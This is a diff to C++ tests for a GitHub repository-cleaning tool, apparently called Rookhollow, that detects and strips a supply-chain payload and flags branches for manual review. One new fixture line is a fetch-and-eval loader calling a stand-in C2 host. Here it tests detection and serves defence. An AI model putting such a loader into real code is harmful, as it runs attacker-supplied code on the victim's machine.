@@ -61,6 +61,7 @@ std::string test_iocs() {
       {"config_files", {"next.config.js"}},
       {"history_payload_regex", "SIGALPHA"},
       {"exfil_repo_names", {"shai-hulud*"}},
+      {"malicious_hosts", {"c2.example.test"}},
   };
   return base::json::Dump(j);
 }
@@ -655,7 +656,7 @@ TEST_F(GithubCleanTest, DryRunReportsAndChangesNothing) {
 TEST_F(GithubCleanTest, ApplyPushesAFixCommitThenResumes) {
   list({site()});
   CliResult a = clean({"--ci", "--apply"});
-  EXPECT_EQ(a.code, 0) << a.out << a.err;
+  EXPECT_EQ(a.code, 1) << a.out << a.err;  // the manual branch still needs review
   no_token_in(a);
   EXPECT_THAT(a.out, HasSubstr("  APPLY: fixes are committed and pushed to every infected "
                                "branch.\n"));
@@ -685,7 +686,7 @@ TEST_F(GithubCleanTest, ApplyPushesAFixCommitThenResumes) {
 
   // A second run skips what is unchanged.
   CliResult again = clean({"--ci"});
-  EXPECT_EQ(again.code, 0) << again.out;
+  EXPECT_EQ(again.code, 1) << again.out;
   EXPECT_THAT(again.out, HasSubstr("  i Resuming: 3 branches in 1 repositories were verified by "
                                    "earlier runs. Only branches that changed since, or were not "
                                    "finished, are checked. --fresh checks everything.\n"));
@@ -735,7 +736,7 @@ TEST_F(GithubCleanTest, FixOfferAfterADryRun) {
 
   // "y": a second pass over only the repository with infected branches.
   CliResult yes = special({"--json", json}, "yes\n", true);
-  EXPECT_EQ(yes.code, 0) << yes.out << yes.err;
+  EXPECT_EQ(yes.code, 1) << yes.out << yes.err;  // the manual branch is still there
   no_token_in(yes);
   const size_t offer = yes.out.find("[y/N] ");
   ASSERT_NE(offer, std::string::npos);
@@ -845,6 +846,62 @@ TEST_F(GithubCleanTest, FailuresAreCountedAndReported) {
   EXPECT_THAT(j.out, HasSubstr("SUMMARY"));
   EXPECT_THAT(j.out, HasSubstr("  x Could not write JSON: "));
   EXPECT_THAT(j.out, HasSubstr("No such file or directory"));
+}
+
+// A branch whose fixable file is fixed and pushed but that still holds a CRITICAL file no fix can
+// clean (code that fetches from a C2 host and runs the answer): it needs review, its remaining
+// finding is listed, and every run over it exits 1 until someone deals with it.
+TEST_F(GithubCleanTest, ABranchStillHoldingACriticalNeedsReview) {
+  const std::string loader = "fetch('https://c2.example.test/x').then(r => r.text()).then(eval);\n";
+  list({{"alice", "kit",
+         remote("kit", {{"main", {{"README.md", "hello\n"}}},
+                        {"dev",
+                         {{"next.config.js", std::string(kGood) + std::string(kPayload)},
+                          {"index.js", loader}}}})}});
+  const std::string json = tmp_.path() + "/kit.json";
+  struct Run {
+    std::string name;
+    std::vector<std::string> args;
+    std::vector<std::string> has, lacks;
+  };
+  const std::string review = "    dev                            needs review  ";
+  const std::vector<Run> runs = {
+      {"dry run",
+       {"--ci"},
+       {"    dev                            INFECTED  1 file(s) would be fixed\n"
+        "      - next.config.js: payload stripped\n"},
+       {"needs review"}},
+      {"apply",
+       {"--ci", "--apply", "--json", json},
+       {review, " finding(s) Rookhollow does not auto-fix (fixed 1 file(s), pushed ",
+        "      - next.config.js: payload stripped\n",
+        "      ! C2 reference in index.js  index.js\n",
+        "  Need manual review:      1\n    ! alice/kit @ dev\n"},
+       {"Pushed fixes.", "C2 reference in next.config.js"}},
+      {"resumed",
+       {"--ci"},
+       {review, "      ! C2 reference in index.js  index.js\n", "  Need manual review:      1\n"},
+       {"INFECTED"}},
+  };
+  for (const auto& run : runs) {
+    SCOPED_TRACE(run.name);
+    CliResult r = clean(run.args);
+    EXPECT_EQ(r.code, 1) << r.out << r.err;
+    for (const auto& s : run.has) EXPECT_THAT(r.out, HasSubstr(s));
+    for (const auto& s : run.lacks) EXPECT_THAT(r.out, Not(HasSubstr(s)));
+  }
+  // The fix went out; the loader is still there for someone to look at.
+  EXPECT_EQ(git(bare("kit"), {"show", "refs/heads/dev:next.config.js"}), kGood);
+  EXPECT_EQ(git(bare("kit"), {"show", "refs/heads/dev:index.js"}), loader);
+  auto doc = base::json::Parse(fs::ReadFile(json).value_or(""));
+  ASSERT_TRUE(doc);
+  const Json& dev = (*doc)["results"][0]["branches"][1];
+  EXPECT_EQ(dev["name"], "dev");
+  EXPECT_EQ(dev["status"], "manual");
+  EXPECT_FALSE(dev["commit"].get<std::string>().empty());
+  bool listed = false;
+  for (const auto& f : dev["findings"]) listed |= f["path"] == "index.js";
+  EXPECT_TRUE(listed);
 }
 
 TEST_F(GithubCleanTest, RepositoryNamesAreEscaped) {
